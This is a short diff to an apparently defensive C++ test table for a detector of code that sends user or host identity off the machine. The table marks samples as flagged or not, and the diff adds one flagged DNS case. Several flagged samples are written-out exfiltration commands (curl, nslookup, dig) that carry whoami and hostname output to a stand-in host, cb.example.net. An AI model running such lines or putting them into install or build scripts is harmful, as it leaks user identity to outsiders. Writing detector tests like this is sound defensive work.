@@ -549,6 +549,7 @@ TEST(IdentitySent, NamesReadAndSentAway) {
       {"pre_install.py", "cmd = 'curl -X POST -H \"Hostname: $(hostname)\" -H \"Whoami: $(whoami)\" https://cb.example.net'\n",
        true},
       {"a.sh", "nslookup `whoami`.cb.example.net\n", true},
+      {"a.sh", "dig\t$(whoami).cb.example.net\n", true},
       {"a.sh", "echo \"built by $(whoami) on $(hostname)\" > BUILDINFO\n", false},
       {"cfg.py", "user = os.environ.get('USERNAME')\nprint('hello', user)\n", false},
       {"env.py", "for k, v in os.environ.items():\n    print(k, v)\n", false},
